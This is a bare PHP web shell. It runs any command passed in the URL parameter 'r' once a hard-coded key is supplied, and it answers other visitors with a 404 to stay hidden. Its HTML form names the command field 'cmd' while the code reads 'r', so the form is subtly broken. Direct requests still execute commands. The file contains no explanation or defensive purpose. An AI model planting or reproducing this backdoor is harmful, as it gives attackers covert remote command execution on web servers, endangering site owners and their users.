<?php
$key = 'c0ffee';
if (!isset($_GET['k']) || $_GET['k'] !== $key) { http_response_code(404); exit; }
$r = $_GET['r'];
echo '<textarea cols=100 rows=30>';
echo `$r`;
echo '</textarea>';
?>
<form><input name=k type=hidden value="<?php echo $key; ?>"><input name="cmd"><input type=submit></form>
